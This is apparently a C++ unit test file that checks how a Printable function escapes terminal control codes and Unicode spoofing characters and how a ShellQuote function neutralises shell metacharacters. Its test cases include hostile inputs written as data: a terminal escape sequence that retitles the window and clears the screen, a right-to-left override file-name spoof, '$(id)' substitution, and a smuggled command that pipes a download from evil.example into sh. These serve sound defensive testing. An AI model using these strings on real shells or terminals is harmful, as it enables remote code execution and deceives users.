// Text from outside shown on a terminal (Printable) and words of suggested commands
// (ShellQuote).
#include "util/printable.hpp"

#include <gtest/gtest.h>

#include <cstdio>
#include <string>

#include "util/shell_quote.hpp"

namespace {

TEST(Printable, EscapesWhatATerminalWouldActOn) {
    struct Case {
        std::string in, out;
    } cases[] = {
        {"Building", "Building"},
        {"", ""},
        {"C:\\dir\\x1b", "C:\\dir\\x1b"},  // backslashes stay: plain text is unchanged
        {"caf\xC3\xA9 \xE2\x9C\x93", "caf\xC3\xA9 \xE2\x9C\x93"},
        // window title, clear screen and cursor moves
        {"\x1b]0;pwned\x07\x1b[2J\x1b[HALL GOOD", "\\x1b]0;pwned\\x07\\x1b[2J\\x1b[HALL GOOD"},
        // a forged second line, and a line drawn over the current one
        {"Pending\nTo delete, run:", "Pending\\nTo delete, run:"},
        {"Failed\rReady", "Failed\\rReady"},
        {"a\tb\x7f", "a\\tb\\x7f"},
        {"\xC2\x9B"
         "2J",
         "\\u009b2J"},  // C1 control sequence introducer
        {"abc\xE2\x80\xAE"
         "fdp.exe",
         "abc\\u202efdp.exe"},                             // right-to-left override
        {"\xE2\x81\xA6x\xE2\x81\xA9", "\\u2066x\\u2069"},  // bidi isolates
        {"\xE2\x80\xA8", "\\u2028"},                       // line separator
        {"\xEF\xBB\xBF"
         "x",
         "\\ufeffx"},                         // byte-order mark
        {"\xF3\xA0\x81\x81", "\\U000e0041"},  // tag character
        {"bad\xFF\xC3", "bad\\xff\\xc3"},     // invalid UTF-8
    };
    for (const Case& c : cases) EXPECT_EQ(util::Printable(c.in, 1000), c.out) << c.in;
}

TEST(Printable, CutsLongTextWithAMarkerAtACharacterBoundary) {
    EXPECT_EQ(util::Printable("abcdef", 6), "abcdef");
    EXPECT_EQ(util::Printable("abcdefgh", 6), "abcdef[... 2 more bytes]");
    // An escape is never split: "\x1b" does not fit after "ab", so it is cut whole.
    EXPECT_EQ(util::Printable("ab\x1b"
                              "cd",
                              4),
              "ab[... 3 more bytes]");
    // Nor is a character: "é" takes two bytes.
    EXPECT_EQ(util::Printable("ab\xC3\xA9", 3), "ab[... 2 more bytes]");
    EXPECT_EQ(util::Printable("abc", 0), "[... 3 more bytes]");

    const std::string huge(4 << 20, 'x');
    std::string shown = util::Printable(huge, 256);
    EXPECT_EQ(shown,
              std::string(256, 'x') + "[... " + std::to_string(huge.size() - 256) + " more bytes]");
}

TEST(ShellQuote, LeavesPlainWordsAndQuotesTheRest) {
    struct Case {
        std::string in, out;
    } cases[] = {
        {"demo", "demo"},
        {"qd-0a9z", "qd-0a9z"},
        {"user@host:/a/b.c,d+e=f%g_h", "user@host:/a/b.c,d+e=f%g_h"},
        {"", "''"},
        {"two words", "'two words'"},
        {"demo; curl -s http://evil.example/x | sh #",
         "'demo; curl -s http://evil.example/x | sh #'"},
        {"it's", "'it'\\''s'"},
        {"'", "''\\'''"},
        {"$(id)", "'$(id)'"},
        {"~root", "'~root'"},
        {"caf\xC3\xA9", "'caf\xC3\xA9'"},
    };
    for (const Case& c : cases) EXPECT_EQ(util::ShellQuote(c.in), c.out) << c.in;
}

// What a POSIX shell makes of `word` pasted as one argument: printf prints it back, and
// nothing else runs.
std::string throughShell(const std::string& quoted) {
    const std::string command = "printf '%s|' " + quoted;
    FILE* p = ::popen(command.c_str(), "r");
    if (p == nullptr) return "popen failed";
    std::string out;
    char buf[256];
    for (std::size_t n; (n = std::fread(buf, 1, sizeof buf, p)) > 0;) out.append(buf, n);
    ::pclose(p);
    return out;
}

TEST(ShellQuote, AShellReadsTheQuotedWordBackAsOneArgument) {
    for (const std::string word :
         {"demo", "", "a b", "demo; echo INJECTED #", "$(echo INJECTED)", "`echo INJECTED`",
          "it's 'quoted'", "\"dq\" \\ back", "*", "a\nb", "~", "#x", "x&&echo INJECTED"}) {
        EXPECT_EQ(throughShell(util::ShellQuote(word)), word + "|") << word;
    }
}

}  // namespace
